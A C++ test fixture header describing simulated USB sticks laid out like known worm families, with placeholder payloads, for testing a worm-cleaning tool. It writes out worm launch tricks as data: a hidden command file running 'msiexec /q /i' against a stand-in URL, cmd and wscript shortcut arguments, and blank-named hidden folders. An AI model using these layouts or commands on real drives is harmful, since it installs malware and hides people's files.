#pragma once
// Sticks laid out as public analyses describe today's USB worms: their names,
// attributes, folders and shortcut files (written by tests/support/ShortcutWriter.h),
// with stand-in contents of our own. Each says what a cleaning must leave: the triggers
// and payload gone into the quarantine, the user's files where a person sees them.

#include <windows.h>

#include <functional>
#include <string>
#include <vector>

#include "tests/support/ShortcutWriter.h"

namespace testing_support {

// The entries below fill this aggregate by position, so reordering the fields silently changes
// what a list means: made and expected paths are all plain strings.
struct WormStick {
    const char* family;
    // Paths below the root, "\" first.
    struct Made {
        // A parent folder comes before its contents in every list, so creating the entries in
        // order needs no separate pass for missing folders.
        std::wstring path;
        std::string content;  // none for a folder
        DWORD attributes;
        // The only mark of a folder: attributes never carries the directory bit, and empty content
        // alone could also mean an empty file.
        bool folder;
    };
    std::vector<Made> made;
    // May be empty, as for the last stick, which has no shortcut at all and whose programs are all
    // listed in payload with an empty second string.
    std::vector<std::wstring> triggers;   // taken by the catalogue's own rules
    // Taken beyond them, each with the shortcut that led to it (empty: a rule of its own);
    // a folder taken whole comes before the program that led to it.
    std::vector<std::pair<std::wstring, std::wstring>> payload;
    // Left, visible, where they are after the cleaning (a blank folder renamed).
    std::vector<std::wstring> userFiles;
};

inline std::vector<WormStick> WormSticks() {
    constexpr DWORD kHidden = FILE_ATTRIBUTE_HIDDEN;
    constexpr DWORD kHiddenSystem = FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM;
    const std::wstring nbsp(1, L'\u00A0');
    const std::string program = "MZ\x90\x00 stand-in program";
    const std::string data = "\x17\x99\x42 stand-in encrypted payload";
    const std::string recycleIni = "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n";
    const auto folder = [](std::wstring path, DWORD attributes = 0) {
        return WormStick::Made{std::move(path), {}, attributes, true};
    };
    const auto file = [](std::wstring path, std::string content, DWORD attributes = 0) {
        return WormStick::Made{std::move(path), std::move(content), attributes, false};
    };
    const auto shortcut = [](std::wstring path, ShortcutLayout layout) {
        return WormStick::Made{std::move(path), ShortcutBytes(layout), 0, false};
    };
    const std::wstring cmd = L"C:\\Windows\\System32\\cmd.exe";
    const std::wstring wscript = L"C:\\Windows\\System32\\wscript.exe";
    const std::wstring b = L"\\" + nbsp;  // the blank folder
    return {
        {"PlugX, the debugger's loader under a blank folder",
         {folder(b, kHiddenSystem), file(b + L"\\informe.docx", "docx"), folder(b + L"\\Fotos"),
          file(b + L"\\Fotos\\playa.jpg", "jpg"), folder(b + b, kHidden),
          folder(b + b + L"\\RECYCLER.BIN", kHiddenSystem), file(b + b + L"\\RECYCLER.BIN\\desktop.ini", recycleIni),
          folder(b + b + L"\\RECYCLER.BIN\\files"), file(b + b + L"\\RECYCLER.BIN\\files\\x32dbg.exe", program),
          file(b + b + L"\\RECYCLER.BIN\\files\\x32bridge.dll", program),
          file(b + b + L"\\RECYCLER.BIN\\files\\x32dbg.dat", data),
          shortcut(L"\\USB (8GB).lnk",
                   {.arguments = L"/q /c \"" + nbsp + L"\\" + nbsp + L"\\RECYCLER.BIN\\files\\x32dbg.exe\"",
                    .iconLocation = L"%SystemRoot%\\System32\\shell32.dll",
                    .environmentTarget = L"%comspec%"})},
         {L"\\USB (8GB).lnk"},
         {{b + b, L"\\USB (8GB).lnk"}, {b + b + L"\\RECYCLER.BIN\\files\\x32dbg.exe", L"\\USB (8GB).lnk"}},
         {L"\\Archivos recuperados\\informe.docx", L"\\Archivos recuperados\\Fotos\\playa.jpg"}},
        {"PlugX, the antivirus's loader in a recycler",
         {folder(L"\\RECYCLER.BIN"), file(L"\\RECYCLER.BIN\\desktop.ini", recycleIni),
          folder(L"\\RECYCLER.BIN\\1"), file(L"\\RECYCLER.BIN\\1\\AvastSvc.exe", program),
          file(L"\\RECYCLER.BIN\\1\\wsc.dll", program), file(L"\\RECYCLER.BIN\\1\\AvastAuth.dat", data),
          file(L"\\notas.txt", "notas"),
          shortcut(L"\\KINGSTON.lnk", {.idListPath = L"E:\\RECYCLER.BIN\\1\\AvastSvc.exe",
                                       .workingDir = L"E:\\RECYCLER.BIN\\1"})},
         {L"\\KINGSTON.lnk"},
         {{L"\\RECYCLER.BIN", L"\\KINGSTON.lnk"}, {L"\\RECYCLER.BIN\\1\\AvastSvc.exe", L"\\KINGSTON.lnk"}},
         {L"\\notas.txt"}},
        {"Raspberry Robin, a command file fed to cmd",
         {file(L"\\Kyx.uSB", "@echo off\r\nmsiexec /q /i http://example.invalid/x\r\n", kHidden),
          folder(L"\\Documentos"), file(L"\\Documentos\\tesis.pdf", "pdf"),
          shortcut(L"\\USB Drive.lnk", {.unicode = false, .localBasePath = cmd, .arguments = L"/r CMd<Kyx.uSB",
                                        .iconLocation = L"%SystemRoot%\\System32\\shell32.dll"})},
         {L"\\USB Drive.lnk"},
         {{L"\\Kyx.uSB", L"\\USB Drive.lnk"}},
         {L"\\Documentos\\tesis.pdf"}},
        {"Jenxcus, every file behind its own shortcut",
         {file(L"\\hnvsfd.vbs", "' stand-in script", kHiddenSystem), folder(L"\\Fotos", kHidden),
          file(L"\\Fotos\\fiesta.jpg", "jpg"), file(L"\\informe.docx", "docx", kHidden),
          shortcut(L"\\Fotos.lnk", {.localBasePath = cmd,
                                    .arguments = L"/c start hnvsfd.vbs&start explorer \"Fotos\"&exit"}),
          shortcut(L"\\informe.docx.lnk", {.localBasePath = cmd,
                                           .arguments = L"/c start hnvsfd.vbs&start informe.docx&exit"})},
         {L"\\hnvsfd.vbs", L"\\Fotos.lnk", L"\\informe.docx.lnk"},
         {},
         {L"\\Fotos\\fiesta.jpg", L"\\informe.docx"}},
        {"Runner, a script in a hidden folder run by wscript",
         {folder(L"\\sysvolume", kHiddenSystem), file(L"\\sysvolume\\run.vbs", "' stand-in"),
          file(L"\\sysvolume\\config.bin", data), file(L"\\clase.pptx", "pptx"),
          shortcut(L"\\MEMORIA.lnk", {.localBasePath = L"C:\\Windows\\System32\\wscript.exe",
                                      .arguments = L"sysvolume\\run.vbs //B"})},
         {L"\\MEMORIA.lnk"},
         {{L"\\sysvolume", L"\\MEMORIA.lnk"}, {L"\\sysvolume\\run.vbs", L"\\MEMORIA.lnk"}},
         {L"\\clase.pptx"}},
        {"USB Driver.exe, programs posing as the user's files",
         {folder(L"\\\u200B", kHiddenSystem), file(L"\\\u200B\\contrato.docx", "docx"),
          file(L"\\USB Driver.exe", program), file(L"\\version.dll", program), folder(L"\\Fotos", kHidden),
          file(L"\\Fotos\\gato.png", "png"), file(L"\\Fotos.exe", program), file(L"\\contrato.docx.exe", program),
          folder(L"\\System Volume Information", kHiddenSystem),
          file(L"\\System Volume Information\\muestra.bin", program, kHiddenSystem)},
         {},
         {{L"\\USB Driver.exe", L""}, {L"\\version.dll", L""}, {L"\\Fotos.exe", L""}, {L"\\contrato.docx.exe", L""},
          {L"\\System Volume Information\\muestra.bin", L""}},
         {L"\\Archivos recuperados\\contrato.docx", L"\\Fotos\\gato.png"}},
        {"A lure shortcut beside a hidden script in each folder, run by wscript",
         {folder(L"\\Trabajo"), file(L"\\Trabajo\\informe.docx", "docx"),
          file(L"\\Trabajo\\ajuste.dat", "' stand-in script", kHidden),
          shortcut(L"\\Trabajo\\Trabajo.lnk", {.localBasePath = wscript, .arguments = L"//e:vbScript ajuste.dat"}),
          // The user's own shortcut beside it: no interpreter, nothing hidden.
          shortcut(L"\\Trabajo\\Acceso a informe.lnk", {.localBasePath = L"E:\\Trabajo\\informe.docx"}),
          folder(L"\\Fotos"), folder(L"\\Fotos\\2025"), file(L"\\Fotos\\2025\\playa.jpg", "jpg"),
          file(L"\\Fotos\\2025\\xk.tmp", "' stand-in script", kHidden),
          shortcut(L"\\Fotos\\2025\\2025.lnk",
                   {.localBasePath = wscript, .arguments = L"//e:vbScript \"E:\\Fotos\\2025\\xk.tmp\""}),
          file(L"\\arranque.dat", "' stand-in script", kHidden),
          shortcut(L"\\USB.lnk", {.localBasePath = wscript, .arguments = L"//e:vbScript arranque.dat"})},
         {L"\\USB.lnk"},
         {{L"\\arranque.dat", L"\\USB.lnk"},
          {L"\\Trabajo\\Trabajo.lnk", L""},
          {L"\\Trabajo\\ajuste.dat", L"\\Trabajo\\Trabajo.lnk"},
          {L"\\Fotos\\2025\\2025.lnk", L""},
          {L"\\Fotos\\2025\\xk.tmp", L"\\Fotos\\2025\\2025.lnk"}},
         {L"\\Trabajo\\informe.docx", L"\\Trabajo\\Acceso a informe.lnk", L"\\Fotos\\2025\\playa.jpg"}},
        {"Each document hidden behind a shortcut of its name that runs a script from the root",
         {folder(L"\\sysdata", kHiddenSystem), file(L"\\sysdata\\run.vbs", "' stand-in"),
          file(L"\\sysdata\\lib.dat", data), file(L"\\informe.docx", "docx", kHidden),
          shortcut(L"\\informe.docx.lnk",
                   {.localBasePath = cmd, .arguments = L"/c start \\sysdata\\run.vbs&start informe.docx&exit"}),
          folder(L"\\Contratos"), file(L"\\Contratos\\contrato.pdf", "pdf", kHidden),
          shortcut(L"\\Contratos\\contrato.pdf.lnk",
                   {.localBasePath = cmd, .arguments = L"/c start \\sysdata\\run.vbs&start contrato.pdf&exit"}),
          folder(L"\\Contratos\\viejos", kHidden), file(L"\\Contratos\\viejos\\2019.pdf", "pdf"),
          shortcut(L"\\Contratos\\viejos.lnk",
                   {.localBasePath = cmd, .arguments = L"/c start \\sysdata\\run.vbs&start explorer viejos"})},
         {L"\\informe.docx.lnk"},
         {{L"\\sysdata", L"\\informe.docx.lnk"},
          {L"\\sysdata\\run.vbs", L"\\informe.docx.lnk"},
          {L"\\Contratos\\contrato.pdf.lnk", L""},
          {L"\\Contratos\\viejos.lnk", L""}},
         {L"\\informe.docx", L"\\Contratos\\contrato.pdf", L"\\Contratos\\viejos\\2019.pdf"}},
        {"A hidden and system program in the root beside a program posing as a folder",
         {folder(L"\\Vacaciones", kHidden), file(L"\\Vacaciones\\gato.png", "png"),
          file(L"\\Vacaciones.exe", program), file(L"\\WindowsServices.exe", program, kHiddenSystem),
          file(L"\\svc", program, kHiddenSystem), file(L"\\notas.txt", "notas"),
          // A file the user hid is hidden only.
          file(L"\\privado.exe", program, kHidden)},
         {},
         {{L"\\Vacaciones.exe", L""}, {L"\\WindowsServices.exe", L""}, {L"\\svc", L""}},
         {L"\\Vacaciones\\gato.png", L"\\notas.txt", L"\\privado.exe"}},
        {"USB Driver.exe, and signed programs beside the libraries they load in the blank folder",
         {folder(b, kHiddenSystem), file(b + L"\\contrato.docx", "docx"), file(b + L"\\foto.jpg", "jpg"),
          file(b + L"\\AvastSvc.exe", program), file(b + L"\\wsc.dll", program),
          file(b + L"\\x32dbg.exe", program), file(b + L"\\x32bridge.dll", program),
          file(b + L"\\notas", "notas de la usuaria"), file(L"\\USB Driver.exe", program)},
         {},
         {{L"\\USB Driver.exe", L""}, {b + L"\\AvastSvc.exe", L""}, {b + L"\\wsc.dll", L""},
          {b + L"\\x32dbg.exe", L""}, {b + L"\\x32bridge.dll", L""}},
         {L"\\Archivos recuperados\\contrato.docx", L"\\Archivos recuperados\\foto.jpg",
          L"\\Archivos recuperados\\notas"}},
    };
}

}  // namespace testing_support
